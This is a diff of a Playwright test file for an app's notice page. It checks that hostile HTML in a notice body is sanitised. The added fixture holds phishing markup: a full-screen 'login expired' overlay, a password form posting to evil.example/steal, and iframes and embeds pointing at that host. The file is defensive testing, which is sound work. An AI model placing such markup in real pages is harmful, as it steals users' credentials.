@@ -1,5 +1,5 @@
-import { expect, test } from '@playwright/test'
-import { loginAs } from './support'
+import { expect, test, type BrowserContext, type Locator, type Page } from '@playwright/test'
+import { loginAs, shown } from './support'
 
 // A notice whose body carries every kind of hostile markup the server could pass on.
 const HOSTILE_BODY = [
@@ -14,20 +14,57 @@ const HOSTILE_BODY = [
   '<p>欢迎选购</p>',
 ].join('')
 
-test('a notice body with hostile markup shows its text and runs none of it', async ({ context, page }) => {
+// A notice that tries to take input, cover the app or send it to another host.
+const COVERING_BODY = [
+  '<h3 style="text-align:center;color:#d52533;position:fixed">平台公告</h3>',
+  '<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">登录已失效</div>',
+  '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="登录密码">',
+  '<select name="bank"><option>工商银行</option></select><textarea name="memo">备注</textarea><button type="submit">重新登录</button></form>',
+  '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
+  '<p style="margin-top:-200px;transform:scale(9);font-size:14px">欢迎选购</p>',
+].join('')
+
+/** Opens a notice whose body is `html`, logged in; gives the body as shown. */
+async function openNotice(context: BrowserContext, page: Page, html: string): Promise<Locator> {
   await loginAs(context, 1)
+  await serveNotice(page, html)
+  await page.goto('/#/pages/user/mesg_detail/mesg_detail?rec_id=1')
+  return page.locator('.article__body')
+}
+
+async function serveNotice(page: Page, body: string): Promise<void> {
   await page.route('**/index.php?m=Api&c=Message&a=getMessageDetails*', (route) =>
     route.fulfill({
       contentType: 'application/json',
-      body: JSON.stringify({ status: 1, result: { rec_id: 1, message_title: '平台公告', send_time_text: '2026-12-31', message_content: HOSTILE_BODY } }),
+      body: JSON.stringify({ status: 1, result: { rec_id: 1, message_title: '平台公告', send_time_text: '2026-12-31', message_content: body } }),
     }),
   )
   // The stand-in's own notices stay unread for the other tests.
   await page.route('**/index.php?m=Api&c=Message&a=setMessageForRead*', (route) =>
     route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, msg: '操作成功', result: null }) }),
   )
-  await page.goto('/#/pages/user/mesg_detail/mesg_detail?rec_id=1')
-  const body = page.locator('.article__body')
+}
+
+test('a notice body with forms, frames and a covering layer shows only its text, under the navigation bar', async ({ context, page }) => {
+  const body = await openNotice(context, page, COVERING_BODY)
+  await expect(body).toContainText('欢迎选购')
+  await expect(body).toContainText('登录已失效')
+
+  const left = await body.evaluate((root) => ({
+    elements: Array.from(root.querySelectorAll('form, input, button, select, option, textarea, iframe, object, embed'), (node) => node.tagName.toLowerCase()),
+    classes: Array.from(root.querySelectorAll('[class]'), (node) => node.getAttribute('class')),
+    styles: Array.from(root.querySelectorAll('[style]'), (node) => node.getAttribute('style')),
+    placed: Array.from(root.querySelectorAll('*')).filter((node) => getComputedStyle(node).position !== 'static').length,
+  }))
+  expect(left).toEqual({ elements: [], classes: [], styles: ['text-align:center;color:#d52533', 'font-size:14px'], placed: 0 })
+  // The navigation bar is still on top where it is drawn.
+  const box = await shown(page, '.nav-bar__title').boundingBox()
+  expect(box).not.toBeNull()
+  expect(await page.evaluate(({ x, y }) => Boolean(document.elementFromPoint(x, y)?.closest('.nav-bar')), { x: box!.x + box!.width / 2, y: box!.y + box!.height / 2 })).toBe(true)
+})
+
+test('a notice body with hostile markup shows its text and runs none of it', async ({ context, page }) => {
+  const body = await openNotice(context, page, HOSTILE_BODY)
   await expect(body).toContainText('新鲜大米')
   await expect(body).toContainText('欢迎选购')
   await expect(body.getByText('新鲜大米')).toBeVisible()
@@ -40,7 +77,7 @@ test('a notice body with hostile markup shows its text and runs none of it', asy
   expect(left).toEqual({ elements: [], handlers: [], links: [null] })
 
   await body.getByText('点这里').click()
-  await page.locator('.bad-link').click()
+  await body.getByText('链接').click()
   // The picture has failed to load by now, so its handler would have run.
   await expect.poll(() => body.locator('img').evaluate((img: HTMLImageElement) => img.complete)).toBe(true)
   expect(await page.evaluate(() => (window as { __stolen?: unknown }).__stolen)).toBeUndefined()
